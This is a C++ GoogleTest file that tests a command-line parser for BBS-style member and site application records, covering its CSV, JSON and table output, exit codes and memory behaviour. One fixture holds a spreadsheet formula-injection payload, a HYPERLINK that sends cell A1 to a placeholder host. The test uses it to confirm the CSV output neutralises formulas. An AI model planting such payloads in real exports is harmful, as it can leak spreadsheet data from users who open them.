// quendal-records as a command: its output formats, exit codes and reports;
// its CSV as a spreadsheet reads it.
#include <gtest/gtest.h>
#include <sys/wait.h>

#include <algorithm>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "fixture.h"

namespace {

using e2e::Quoted;
using e2e::Read;
using e2e::Shell;

const std::string kFile =
    "Nomad wants to apply as:\r\n!Artist!\r\nAnd he/she/it wants to paint in:\r\n(ansi)\r\n"
    "he/she/it is reachable on:board \"Night\", Owl\r\n"
    "Caf\x82 wants to apply as:\r\n"
    "he/she/it wants to apply as HQ\r\nBoardname: 0301\r\nLine x (analog): +49 30 1\r\n"
    "Line x (isdn): \r\nTelNet/WWW/FTP login Available\r\nIP/HTTP: telnet://owl.example\r\n";

// RFC 4180 fields of each record.
std::vector<std::vector<std::string>> ParseCsv(const std::string& text) {
  // Fields are appended to rows.back(), so one empty row has to exist before the first character.
  // A field is stored at a comma or a line break, so the text must end in a line break for its
  // last field to count.
  std::vector<std::vector<std::string>> rows(1);
  std::string field;
  bool quoted = false, wasQuoted = false;
  for (size_t at = 0; at < text.size(); ++at) {
    char c = text[at];
    if (quoted) {
      // The doubled quote has to be tested before the closing one. In "board ""Night"", Owl" the
      // first quote of each inner pair adds one quote to the field and the extra ++at skips its
      // twin, which gives: board "Night", Owl.
      if (c == '"' && at + 1 < text.size() && text[at + 1] == '"') {
        field += '"';
        ++at;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      quoted = wasQuoted = true;
    } else if (c == ',') {
      rows.back().push_back(field);
      field.clear();
    } else if (c == '\r' || c == '\n') {
      // CR LF is taken as one break. Without the extra step its LF would end a second record, made
      // of one empty field.
      if (c == '\r' && at + 1 < text.size() && text[at + 1] == '\n') ++at;
      rows.back().push_back(field);
      field.clear();
      rows.emplace_back();
    } else {
      field += c;
    }
  }
  (void)wasQuoted;
  // The break after the last record has already opened another row, which has no fields and is
  // dropped here. Empty text therefore gives no rows at all, while a blank line stays as a row
  // with one empty field.
  if (rows.back().empty()) rows.pop_back();
  return rows;
}

// Gives each test a new temporary directory with kFile in it as QUENDAL.TXT. The command runs
// inside that directory, so file names show up in its output and messages as short relative names.
class RecordsCommand : public ::testing::Test {
 protected:
  void SetUp() override {
    // mkdtemp writes the generated name over the six X in place, so it needs a writable string,
    // and directory_ can be set from it only afterwards.
    std::string pattern = (std::filesystem::temp_directory_path() / "quendal-rec-XXXXXX").string();
    ASSERT_NE(mkdtemp(pattern.data()), nullptr);
    directory_ = pattern;
    // The temporary stream is closed at the end of this statement, so the file is complete before
    // any command reads it.
    std::ofstream(directory_ / "QUENDAL.TXT", std::ios::binary) << kFile;
  }
  void TearDown() override { std::filesystem::remove_all(directory_); }

  // Runs the command in the directory; its standard output, with the exit
  // code and standard error beside.
  std::string Run(const std::string& arguments, int& status, std::string& errors) {
    return Run("", arguments, status, errors);
  }
  // The same, after a start of the command line (a pipe into it, a limit).
  std::string Run(const std::string& before, const std::string& arguments, int& status,
                  std::string& errors) {
    // The redirection comes after the arguments. If these contain a pipe or several commands, both
    // err and the exit code belong to the last command, not to quendal-records. A pipe in before
    // leaves both with quendal-records.
    std::string output = Shell("cd " + Quoted(directory_.string()) + " && " + before +
                                   Quoted(QUENDAL_RECORDS_BINARY) + " " + arguments + " 2> err",
                               &status);
    errors = Read(directory_ / "err");
    return output;
  }

  std::filesystem::path directory_;
};

// Spreadsheet-safe by default (the number that begins with + gets its
// apostrophe), every field as written with --csv-exact.
TEST_F(RecordsCommand, WritesCsvSpreadsheetSafeOrWithEveryFieldAsWritten) {
  for (const auto& [option, analog] :
       {std::pair{"--csv", "'+49 30 1"}, std::pair{"--csv-exact", "+49 30 1"}}) {
    SCOPED_TRACE(option);
    int status = -1;
    std::string errors;
    auto rows = ParseCsv(Run(std::string(option) + " QUENDAL.TXT", status, errors));
    EXPECT_EQ(status, 0) << errors;
    ASSERT_EQ(rows.size(), 4u);
    EXPECT_EQ(rows[0], (std::vector<std::string>{"file", "line", "type", "complete", "handle",
                                                 "role", "speciality", "contact", "kind", "board",
                                                 "analog", "isdn", "login", "address"}));
    EXPECT_EQ(rows[1],
              (std::vector<std::string>{"QUENDAL.TXT", "1", "member", "yes", "Nomad", "artist",
                                        "(ansi)", "board \"Night\", Owl", "", "", "", "", "", ""}));
    EXPECT_EQ(rows[2], (std::vector<std::string>{"QUENDAL.TXT", "6", "member", "no", "Café", "", "",
                                                 "", "", "", "", "", "", ""}));
    EXPECT_EQ(rows[3],
              (std::vector<std::string>{"QUENDAL.TXT", "7", "distro", "yes", "", "", "", "", "HQ",
                                        "0301", analog, "", "yes", "telnet://owl.example"}));
  }
}

TEST_F(RecordsCommand, WritesJsonLinesAndAnAlignedTable) {
  int status = -1;
  std::string errors;
  std::string json = Run("--json QUENDAL.TXT", status, errors);
  EXPECT_EQ(status, 0);
  // Unanswered fields are null in JSON, where CSV has empty strings. The closing line break in the
  // expected text shows that the object ends its line.
  EXPECT_NE(json.find("{\"file\":\"QUENDAL.TXT\",\"line\":6,\"type\":\"member\",\"complete\":false,"
                      "\"handle\":\"Café\",\"role\":null,\"speciality\":null,\"contact\":null}\n"),
            std::string::npos);
  EXPECT_NE(json.find("\"contact\":\"board \\\"Night\\\", Owl\"}"), std::string::npos);
  std::string table = Run("QUENDAL.TXT", status, errors);
  // Columns are as wide as their widest entry, the heading included, plus two spaces: "Nomad" is
  // padded to 8 because "handle" has 6 letters.
  EXPECT_NE(
      table.find("QUENDAL.TXT  1     Nomad   artist  (ansi)      board \"Night\", Owl  yes\n"),
      std::string::npos)
      << table;
  EXPECT_NE(table.find("Distribution sites\n"), std::string::npos);
}

TEST_F(RecordsCommand, ReportsLinesItCannotPlaceAndFilesItCannotRead) {
  // The stray line comes first, so all of kFile has to be read after the error. Such a line gives
  // exit code 1; a file that cannot be opened or an unknown option gives 2.
  std::ofstream(directory_ / "odd.txt", std::ios::binary) << "hello\r\n" << kFile;
  int status = -1;
  std::string errors;
  auto rows = ParseCsv(Run("--csv odd.txt", status, errors));
  EXPECT_EQ(status, 1);
  EXPECT_EQ(errors, "quendal-records: odd.txt:1: not part of any record: hello\n");
  EXPECT_EQ(rows.size(), 4u);  // reading went on
  Run("QUENDAL.TXT missing.txt", status, errors);
  EXPECT_EQ(status, 2);
  EXPECT_NE(errors.find("missing.txt: No such file or directory"), std::string::npos);
  Run("--bogus QUENDAL.TXT", status, errors);
  EXPECT_EQ(status, 2);
}

// Read from a pipe, which the tables must copy to read twice, a file gives the
// same rows and reports as read from the file itself, beside other files.
TEST_F(RecordsCommand, PrintsAPipesBytesAsAFilesBytes) {
  std::ofstream(directory_ / "odd.txt", std::ios::binary) << kFile << "hello\r\n" << kFile;
  for (const char* format : {"", "--csv ", "--json "}) {
    SCOPED_TRACE(format);
    int fileStatus = -1, pipeStatus = -1;
    std::string fileErrors, pipeErrors;
    // Both runs name /dev/stdin, so their output can be compared byte for byte; they differ only
    // in whether the shell connects a file or a pipe to it. The ordinary files on both sides show
    // that reading moves on correctly to and from it.
    std::string arguments = std::string(format) + "QUENDAL.TXT /dev/stdin QUENDAL.TXT";
    std::string file = Run(arguments + " < odd.txt", fileStatus, fileErrors);
    std::string piped = Run("cat odd.txt | ", arguments, pipeStatus, pipeErrors);
    EXPECT_EQ(piped, file);
    EXPECT_EQ(pipeErrors, "quendal-records: /dev/stdin:13: not part of any record: hello\n");
    EXPECT_EQ(pipeErrors, fileErrors);
    EXPECT_EQ(pipeStatus, 1);
    EXPECT_EQ(fileStatus, 1);
  }
  int status = -1;
  std::string errors;
  std::string table = Run("cat odd.txt | ", "/dev/stdin", status, errors);
  // The second copy of kFile follows twelve lines and "hello", so its records stand 13 lines
  // further down: 1, 6 and 7 become 14, 19 and 20. Members of the whole input come before the
  // first site.
  EXPECT_EQ(table,
            "Members\n"
            "file        line  handle  role    speciality  contact             complete\n"
            "/dev/stdin  1     Nomad   artist  (ansi)      board \"Night\", Owl  yes\n"
            "/dev/stdin  6     Café                                            no\n"
            "/dev/stdin  14    Nomad   artist  (ansi)      board \"Night\", Owl  yes\n"
            "/dev/stdin  19    Café                                            no\n"
            "\n"
            "Distribution sites\n"
            "file        line  kind  board  analog    isdn  login  address               complete\n"
            "/dev/stdin  7     HQ    0301   +49 30 1        yes    telnet://owl.example  yes\n"
            "/dev/stdin  20    HQ    0301   +49 30 1        yes    telnet://owl.example  yes\n");
}

TEST_F(RecordsCommand, MarksARecordCutAtTheEndOfTheFile) {
  std::ofstream(directory_ / "cut.txt", std::ios::binary)
      << kFile
      << "N wants to apply as:\r\n!Coder!\r\nAnd he/she/it wants to code in:\r\n(vb)\r\n"
         "he/she/it is reach";
  int status = -1;
  std::string errors;
  auto rows = ParseCsv(Run("--csv cut.txt", status, errors));
  EXPECT_EQ(status, 1);
  EXPECT_EQ(errors,
            "quendal-records: cut.txt:17: a line cut short (no CR LF): he/she/it is reach\n");
  ASSERT_EQ(rows.size(), 5u);
  EXPECT_EQ(rows[4], (std::vector<std::string>{"cut.txt", "13", "member", "no", "N", "coder",
                                               "(vb)", "", "", "", "", "", "", ""}));
  std::string json = Run("--json cut.txt", status, errors);
  EXPECT_NE(json.find("\"line\":13,\"type\":\"member\",\"complete\":false,\"handle\":\"N\","
                      "\"role\":\"coder\",\"speciality\":\"(vb)\",\"contact\":null}\n"),
            std::string::npos)
      << json;
  std::string table = Run("cut.txt", status, errors);
  EXPECT_NE(table.find("cut.txt  13    N       coder   (vb)                            no\n"),
            std::string::npos)
      << table;
}

// The records go out as they are read: a file larger than all the memory the
// command may take (its address space bounded) is read whole in every format,
// also through a pipe, which the tables copy to a temporary file.
TEST_F(RecordsCommand, ReadsAFileLargerThanItsMemory) {
  // 16 MiB of address space, against an input of more than 24 MiB. The trailing space lets the
  // text stand directly before the command.
  const std::string limit = "prlimit --as=" + std::to_string(16 << 20) + " ";
  int status = -1;
  std::string errors;
  // A trial start under the limit: a build that reserves more address space than this cannot run
  // at all, which says nothing about how it reads files.
  Run(limit, "--help", status, errors);
  if (status != 0) GTEST_SKIP() << "cannot start under the limit (a sanitizer build?): " << errors;
  const std::string block =
      "Nomad wants to apply as:\r\n!Artist!\r\nAnd he/she/it wants to paint in:\r\n(ansi)\r\n"
      "he/she/it is reachable on:board \"Night\", Owl \xdb\xdb\xdb\xdb\xdb\xdb\xdb\xdb\r\n"
      "he/she/it wants to apply as HQ\r\nBoardname: 0301\r\nLine x (analog): +49 30 1\r\n"
      "Line x (isdn): \r\nTelNet/WWW/FTP login Available\r\nIP/HTTP: telnet://owl.example\r\n";
  // Rounded down, then one more, so the file is larger than 24 MiB. A block has 289 bytes:
  // 25165824 / 289 gives 87078, and 87079 blocks make 25165831 bytes, 7 over.
  size_t blocks = (24 << 20) / block.size() + 1;
  {
    std::ofstream big(directory_ / "big.txt", std::ios::binary);
    for (size_t i = 0; i < blocks; ++i) big << block;
  }
  ASSERT_GT(std::filesystem::file_size(directory_ / "big.txt"), size_t{24} << 20);
  struct Case {
    const char* arguments;
    size_t lines;  // of the output
  };
  // A block holds two complete records. CSV adds one header line and JSON none; the table adds
  // five lines: two titles, two column headings and the blank line between the parts.
  for (Case test : {Case{"--csv big.txt", 1 + 2 * blocks}, Case{"--json big.txt", 2 * blocks},
                    Case{"big.txt", 5 + 2 * blocks}}) {
    SCOPED_TRACE(test.arguments);
    std::string lines = Run(limit, std::string(test.arguments) + " | wc -l", status, errors);
    EXPECT_EQ(errors, "");
    EXPECT_EQ(std::stoul(lines), test.lines);
  }
  // TMPDIR=. puts the temporary copy of the pipe into the test's directory, where TearDown removes
  // it should it be left behind.
  std::string counted =
      Run("cat big.txt | TMPDIR=. " + limit, "/dev/stdin | wc -l", status, errors);
  EXPECT_EQ(errors, "");
  EXPECT_EQ(std::stoul(counted), 5 + 2 * blocks);
  // The exit code is that of cmp, the last command, so 0 means equal bytes. Both runs read
  // /dev/stdin, otherwise the file column would differ.
  Run("cat big.txt | TMPDIR=. " + limit,
      "/dev/stdin > piped; " + limit + Quoted(QUENDAL_RECORDS_BINARY) +
          " /dev/stdin < big.txt > file; cmp piped file",
      status, errors);
  EXPECT_EQ(status, 0) << errors;
}

// A large file whose lines end in LF alone (through dos2unix, say) is one line
// with no CR LF: it takes no more memory than any other file, and it is
// reported once, with its start only and why.
TEST_F(RecordsCommand, ReadsALargeFileWithoutCrLfInItsMemory) {
  const std::string limit = "prlimit --as=" + std::to_string(16 << 20) + " ";
  int status = -1;
  std::string errors;
  Run(limit, "--help", status, errors);
  if (status != 0) GTEST_SKIP() << "cannot start under the limit (a sanitizer build?): " << errors;
  std::string block = kFile;
  // Each round removes one CR, so the loop ends once no CR LF is left.
  for (size_t at; (at = block.find("\r\n")) != std::string::npos;) block.replace(at, 2, "\n");
  {
    std::ofstream big(directory_ / "unix.txt", std::ios::binary);
    for (size_t i = 0; i < (42u << 20) / block.size() + 1; ++i) big << block;
  }
  // Begins after the file name, so that it fits both names used below. The sign ◙ stands for the
  // LF bytes, which keeps the report on a single line.
  const std::string report =
      ":1: a line longer than 4096 bytes (no CR LF); LF alone does not end a line: Nomad wants "
      "to apply as:◙!Artist!◙";
  for (std::string arguments : {"--csv unix.txt", "unix.txt", "--json /dev/stdin < unix.txt"}) {
    SCOPED_TRACE(arguments);
    std::string output = Run(limit, arguments, status, errors);
    std::string name = arguments.find("stdin") != std::string::npos ? "/dev/stdin" : "unix.txt";
    // 17 is the length of "quendal-records: ". This must be an assertion, as the erase below
    // relies on the prefix being there.
    ASSERT_EQ(errors.substr(0, 17 + name.size()), "quendal-records: " + name);
    errors.erase(0, 17 + name.size());
    EXPECT_EQ(status, 1);
    EXPECT_EQ(errors.substr(0, report.size()), report);
    EXPECT_EQ(std::count(errors.begin(), errors.end(), '\n'), 1);
    // The line is over 42 MiB long, so a report below 16 KiB can quote no more than its start.
    EXPECT_LT(errors.size(), size_t{16} << 10);
    EXPECT_EQ(output.find("Nomad"), std::string::npos);
  }
  Run(limit, "--csv unix.txt QUENDAL.TXT | wc -l", status, errors);
  EXPECT_EQ(status, 0) << errors;  // wc's: the next file was read
}

// The table reads a file once for its widths, then for its members and for
// its sites. One rotated, replaced or cut meanwhile (here while its members
// print, the command held at its output until the test reads on) is read as
// the file first read, or the cut is an error: never rows of another file.
TEST_F(RecordsCommand, ReadsTheSameFileForEveryPartOfTheTable) {
  std::string file;
  // The members alone overfill the pipe, so the command blocks while printing them. The site in
  // kFile, added after them, gives the later reading for sites something to find.
  for (int i = 0; i < 40000; ++i) {
    file += "M" + std::to_string(i) +
            " wants to apply as:\r\n!Coder!\r\nAnd he/she/it wants to code in:\r\n(vb)\r\n"
            "he/she/it is reachable on:x\r\n";
  }
  file += kFile;
  std::ofstream(directory_ / "read.txt", std::ios::binary) << file;
  int status = -1;
  std::string errors;
  const std::string whole = Run("read.txt", status, errors);
  ASSERT_EQ(status, 0) << errors;
  ASSERT_GT(whole.size(), size_t{1} << 20);  // far more than a pipe holds
  // A complete site, so that reading the wrong file would put a row with OTHER into the table
  // instead of passing unnoticed.
  const std::string other =
      "he/she/it wants to apply as HQ\r\nBoardname: OTHER\r\nLine x (analog): \r\n"
      "Line x (isdn): \r\nSorry, no TelNet/WWW/FTP\r\n";
  std::ofstream(directory_ / "other.txt", std::ios::binary) << other;
  struct Case {
    const char* name;
    const char* change;
    int status;
  };
  // The first two changes put a new file under the name, while the old one lives on for whoever
  // has it open, so the table must come out whole. The last empties the very file being read; its
  // bytes are gone, and exit code 2 is expected.
  for (Case test : {Case{"rotated", "mv read.txt read.1 && cp other.txt read.txt", 0},
                    Case{"replaced", "cp other.txt next && mv next read.txt", 0},
                    Case{"cut", ": > read.txt", 2}}) {
    SCOPED_TRACE(test.name);
    std::ofstream(directory_ / "read.txt", std::ios::binary) << file;
    // Run returns only once the command has ended; popen lets the test act while it is still
    // printing.
    FILE* pipe = popen(("cd " + Quoted(directory_.string()) + " && " +
                        Quoted(QUENDAL_RECORDS_BINARY) + " read.txt 2> err")
                           .c_str(),
                       "r");
    ASSERT_NE(pipe, nullptr);
    std::string output(1, '\0');
    // One byte is enough to know that printing has begun. Reading then pauses, so the command
    // stays blocked on the full pipe while the file is changed. The byte stays in output, which is
    // compared with the whole table later.
    ASSERT_EQ(std::fread(output.data(), 1, 1, pipe), 1u);  // the widths are known
    Shell("cd " + Quoted(directory_.string()) + " && " + test.change);
    char buffer[65536];
    // Everything is read before pclose; closing early would break the pipe under the command and
    // change how it ends.
    for (size_t got; (got = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;) {
      output.append(buffer, got);
    }
    int result = pclose(pipe);
    EXPECT_EQ(WIFEXITED(result) ? WEXITSTATUS(result) : -1, test.status);
    errors = Read(directory_ / "err");
    if (test.status == 0) {
      EXPECT_EQ(errors, "");
      // Compared with == because EXPECT_EQ would print both tables, over 1 MiB each, on failure.
      // The last 1000 bytes are shown instead, or all of a shorter output.
      EXPECT_TRUE(output == whole)
          << output.substr(output.size() - std::min<size_t>(1000, output.size()));
    } else {
      EXPECT_EQ(errors, "quendal-records: read.txt: cut short since it was first read\n");
    }
    std::filesystem::remove(directory_ / "read.txt");
  }
}

// Kept open till its last reading, each file of a table holds a descriptor:
// more files than the usual limit allows are still read.
TEST_F(RecordsCommand, ReadsMoreFilesForATableThanItMayOpenAtFirst) {
  int status = -1;
  std::string errors;
  std::string names;
  for (int i = 0; i < 100; ++i) {
    std::string name = "f" + std::to_string(i) + ".txt";
    std::ofstream(directory_ / name, std::ios::binary) << kFile;
    names += " " + name;
  }
  // The shell prints its hard limit, and --help, its output discarded, merely completes the
  // command line. "unlimited" must be ruled out first, as std::stoul throws on it.
  std::string limits = Run("ulimit -Hn; ", "--help > /dev/null", status, errors);
  if (limits != "unlimited\n" && std::stoul(limits) < 200) GTEST_SKIP() << "hard limit " << limits;
  // The colon after 32 sets the soft limit and leaves the hard one alone, so the command has room
  // to raise its own limit for the 100 files.
  std::string table = Run("prlimit --nofile=32: ", names, status, errors);
  EXPECT_EQ(status, 0) << errors;
  // Sites are printed after all members, so this row comes from the last reading of the last file.
  EXPECT_NE(table.find("f99.txt  7     HQ"), std::string::npos) << table;
}

TEST_F(RecordsCommand, ReportsOutputItCannotWriteAndADirectory) {
  int status = -1;
  std::string errors;
  // Both small (the last write fails) and large (a write on the way fails).
  {
    std::ofstream large(directory_ / "large.txt", std::ios::binary);
    for (int i = 0; i < 2000; ++i) large << kFile;
  }
  for (const char* file : {"QUENDAL.TXT", "large.txt"}) {
    // Writes to /dev/full fail with "No space left on device". Standard error still goes to err,
    // where one message is expected, however many writes were due.
    Run("--csv " + std::string(file) + " > /dev/full", status, errors);
    EXPECT_EQ(status, 2) << file;
    EXPECT_EQ(errors, "quendal-records: standard output: No space left on device\n") << file;
  }
  std::filesystem::create_directory(directory_ / "folder");
  // The directory comes first: it is reported and sets exit code 2, yet the file after it is still
  // read in full.
  std::string csv = Run("--csv folder QUENDAL.TXT", status, errors);
  EXPECT_EQ(status, 2);
  EXPECT_EQ(errors, "quendal-records: folder: Is a directory\n");
  EXPECT_EQ(ParseCsv(csv).size(), 4u);
}

// Answers a spreadsheet would run as formulas: a link that sends A1 away,
// a sum, and a handle and a phone number that only look like them.
const std::string kFormulas =
    "=HYPERLINK(\"http://x.example/\"&A1;\"Nomad\") wants to apply as:\r\n!Artist!\r\n"
    "And he/she/it wants to paint in:\r\n(ansi)\r\nhe/she/it is reachable on:@SUM(1+1)\r\n"
    "-=Nomad=- wants to apply as:\r\n!Coder!\r\nAnd he/she/it wants to code in:\r\n(vb)\r\n"
    "he/she/it is reachable on:+44 20 7946 0000\r\n";

// The CSV in LibreOffice, both as the README says to import it (every column
// as text) and as a double-click opens it (each column's type guessed, and
// formulas run): no cell is a formula, and each shows the text of the CSV,
// apostrophes and all. The exact text, opened so, is run: what the
// apostrophes are for.
TEST_F(RecordsCommand, ItsCsvOpensInASpreadsheetAsTextThatRunsNothing) {
  std::string missing = e2e::MissingProgram({"soffice"});
  if (!missing.empty()) FAIL() << missing;
  std::ofstream(directory_ / "formulas.txt", std::ios::binary) << kFormulas;
  int status = -1;
  std::string errors;
  const std::string csv = Run("--csv QUENDAL.TXT formulas.txt", status, errors);
  ASSERT_EQ(status, 0) << errors;
  std::ofstream(directory_ / "records.csv", std::ios::binary) << csv;
  std::ofstream(directory_ / "exact.csv", std::ios::binary)
      << Run("--csv-exact formulas.txt", status, errors);
  std::string columns;
  for (int column = 1; column <= 14; ++column) columns += std::to_string(column) + "/2/";
  columns.pop_back();
  // Flat XML, to look into; then back to CSV, to compare.
  std::string office = "cd " + Quoted(directory_.string()) +
                       " && HOME=" + Quoted(directory_.string()) + " soffice --headless";
  Shell(office + " --infilter=" + Quoted("CSV:44,34,76,1," + columns) +
        " --convert-to fods --outdir text records.csv > /dev/null 2>&1");
  Shell(office + " --infilter=CSV:44,34,76,1 --convert-to fods --outdir guessed records.csv " +
        "exact.csv > /dev/null 2>&1");
  for (const char* way : {"text", "guessed"}) {
    Shell(office + " --convert-to " + Quoted("csv:Text - txt - csv (StarCalc):44,34,76,1") +
          " --outdir " + way + "/back " + way + "/records.fods > /dev/null 2>&1");
  }
  const std::string asText = Read(directory_ / "text" / "records.fods");
  const std::string guessed = Read(directory_ / "guessed" / "records.fods");
  ASSERT_NE(asText.find("Nomad"), std::string::npos);
  ASSERT_NE(guessed.find("Nomad"), std::string::npos);
  EXPECT_EQ(asText.find("table:formula"), std::string::npos);
  EXPECT_EQ(guessed.find("table:formula"), std::string::npos);
  EXPECT_NE(Read(directory_ / "guessed" / "exact.fods").find("table:formula"), std::string::npos);

  const auto rows = ParseCsv(csv);
  ASSERT_EQ(rows.size(), 6u);
  EXPECT_EQ(rows[4][4], "'=HYPERLINK(\"http://x.example/\"&A1;\"Nomad\")");
  EXPECT_EQ(rows[4][7], "'@SUM(1+1)");
  EXPECT_EQ(rows[5][4], "'-=Nomad=-");
  EXPECT_EQ(rows[5][7], "'+44 20 7946 0000");
  // As text every cell is the CSV's: "0301" stays "0301".
  EXPECT_EQ(ParseCsv(Read(directory_ / "text" / "back" / "records.csv")), rows);
  // Guessed, numbers are numbers ("0301" is 301), and the rest is text.
  const auto back = ParseCsv(Read(directory_ / "guessed" / "back" / "records.csv"));
  ASSERT_EQ(back.size(), rows.size());
  for (size_t row = 4; row < rows.size(); ++row) {
    for (size_t column : {4, 7}) EXPECT_EQ(back[row][column], rows[row][column]);
  }
}

}  // namespace
